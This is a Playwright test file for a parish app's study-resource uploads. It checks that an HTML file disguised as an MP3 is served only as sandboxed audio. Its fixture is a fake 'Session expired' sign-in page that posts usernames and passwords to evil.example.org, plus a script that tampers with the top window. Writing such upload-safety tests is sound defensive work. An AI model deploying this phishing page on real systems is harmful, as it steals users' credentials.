import type { Page } from '@playwright/test';
import { expect, expectAccessible, openApp, shot, signIn, test } from './support';

// A page made to look like the app's own sign-in, uploaded through the app's own form as a
// sound: it must never run or show, whoever opens it.
const FAKE_SIGN_IN = `<!doctype html><html><body>
<form action="https://evil.example.org/collect" method="post">
  <h1>Session expired</h1>
  <input name="user" placeholder="UserName"><input name="password" type="password">
  <button>Sign in again</button>
</form>
<script>window.parent.postMessage('script ran', '*'); window.top.document.title = 'script ran';</script>
</body></html>`;

async function openStudyResources(page: Page, parish: string): Promise<void> {
  await page.getByRole('button', { name: 'Study Resources' }).click();
  await page.getByText(parish, { exact: true }).click();
  await expect(page.getByRole('heading', { name: 'Study Resource' })).toBeVisible();
}

test('a study resource whose bytes are a page opens as sound: no script runs, no form shows', async ({ page, context }) => {
  await openApp(page);
  await page.evaluate(() => window.addEventListener('message', (e) => ((window as unknown as { heard?: unknown }).heard = e.data)));
  await signIn(page, 'admin', 'admin123');
  await openStudyResources(page, 'St. Joseph Parish');
  await page.getByRole('tab', { name: 'AUDIO' }).click();
  await page.getByRole('button', { name: 'CHOOSE AUDIO' }).click();

  const chooser = page.waitForEvent('filechooser');
  await page.getByRole('button', { name: 'Click here to choose Audio' }).click();
  await (await chooser).setFiles({ name: 'sermon.mp3', mimeType: 'text/html', buffer: Buffer.from(FAKE_SIGN_IN) });
  await page.getByLabel('Title').fill('Sunday sermon');
  await page.getByRole('button', { name: 'UPLOAD' }).click();
  await expect(page.getByText('Added Sucessfully')).toBeVisible();

  await page.getByText('Sunday sermon', { exact: true }).click();
  await expect(page.getByRole('heading', { name: 'Sunday sermon' })).toBeVisible();
  const player = page.locator('audio');
  await expect(player).toHaveAttribute('src', /\/cdn\/1\/studyresource\/sermon_[a-z0-9]+\.mp3$/);
  await expect(player).toHaveAttribute('controls');
  await expect(page.locator('iframe')).toHaveCount(0);
  await expect(page.locator('form')).toHaveCount(0);
  await expect(page.getByText('Session expired')).toHaveCount(0);
  await expectAccessible(page);
  await shot(page, 'uploaded-sound');
  expect(page.frames()).toHaveLength(1);
  expect(await page.evaluate(() => [(window as unknown as { heard?: unknown }).heard, document.title])).toEqual([undefined, 'Kelvo']);

  // Opened outside the app, the address still serves no page: a sound, never sniffed, sandboxed.
  const address = (await player.getAttribute('src'))!;
  const served = await context.request.get(address);
  expect(served.headers()).toMatchObject({ 'content-type': 'audio/mpeg', 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' });
  const tab = await context.newPage();
  await tab.goto(address);
  await expect(tab.locator('form')).toHaveCount(0);
  await expect(tab.getByText('Session expired')).toHaveCount(0);
  expect(await tab.title()).not.toBe('script ran');
  await tab.close();
});

test('a member opens an uploaded sound and a picture in their own elements, and a PDF through the viewer', async ({ page }) => {
  await openApp(page);
  await signIn(page, 'member', 'member123');
  await openStudyResources(page, 'St. Anne Cathedral Parish');
  await page.getByText('Parish map', { exact: true }).click();
  await expect(page.getByRole('img', { name: 'Parish map' })).toHaveAttribute('src', /\/cdn\/parish\/1\.png$/);
  await expect(page.locator('iframe')).toHaveCount(0);
  await expectAccessible(page);
  await shot(page, 'uploaded-picture');
  await page.getByRole('button', { name: 'Back' }).click();

  await page.getByRole('tab', { name: 'AUDIO' }).click();
  await page.getByText('Evening hymn', { exact: true }).click();
  await expect(page.locator('audio')).toHaveAttribute('src', /\/cdn\/audio\/hymn\.mp3$/);
  await expect(page.locator('iframe')).toHaveCount(0);
  await page.getByRole('button', { name: 'Back' }).click();

  await page.getByRole('tab', { name: 'PDF' }).click();
  await page.getByText('Reading list', { exact: true }).click();
  await expect(page.frameLocator('iframe').locator('#document-url')).toHaveText(/reading-list\.pdf$/);
});
